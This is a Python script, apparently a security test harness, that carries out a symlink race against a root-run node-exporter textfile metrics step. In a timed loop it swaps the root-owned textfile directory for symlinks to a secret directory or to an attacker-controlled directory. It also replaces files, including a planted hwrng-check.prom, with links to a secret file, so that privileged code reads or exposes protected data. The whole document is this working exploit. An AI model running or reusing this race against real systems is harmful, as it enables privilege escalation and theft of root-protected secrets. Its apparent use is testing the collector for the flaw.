"""An unprivileged account racing the gauge step: while it runs, the account
swaps the root-owned textfile directory, which sits in a directory of the
account's own, for a link to a secret directory, for a directory of its own,
or for a link to that, and replaces whatever file appears in its own
directory with a link to a secret file.
usage: metric-race.py PARENT SECRET_DIR SECONDS"""
import os
import sys
import time

parent, secret_dir, seconds = sys.argv[1], sys.argv[2], float(sys.argv[3])
real = os.path.join(parent, "node-exporter")
stolen = os.path.join(parent, "stolen")
own = os.path.join(parent, "own")
secret_file = os.path.join(secret_dir, "secret")
os.mkdir(own, 0o777)
os.chmod(own, 0o777)


def plant(directory):
    """Links to the secret file in place of every file in the own directory."""
    try:
        names = os.listdir(directory)
    except OSError:
        return
    for name in names + ["hwrng-check.prom"]:
        path = os.path.join(directory, name)
        try:
            if not os.path.islink(path) and not name.endswith(".link"):
                tmp = path + ".link"
                os.symlink(secret_file, tmp)
                os.replace(tmp, path)
        except OSError:
            pass


end = time.monotonic() + seconds
swaps = 0
while time.monotonic() < end:
    way = swaps % 3
    swaps += 1
    try:
        os.rename(real, stolen)
    except OSError:
        continue
    try:
        if way == 0:
            os.symlink(secret_dir, real)
        elif way == 1:
            os.rename(own, real)
        else:
            os.symlink(own, real)
        for _ in range(20):
            plant(real if way == 1 else own)
    finally:
        if way == 1:
            os.rename(real, own)
        else:
            os.unlink(real)
        os.rename(stolen, real)
print(swaps)
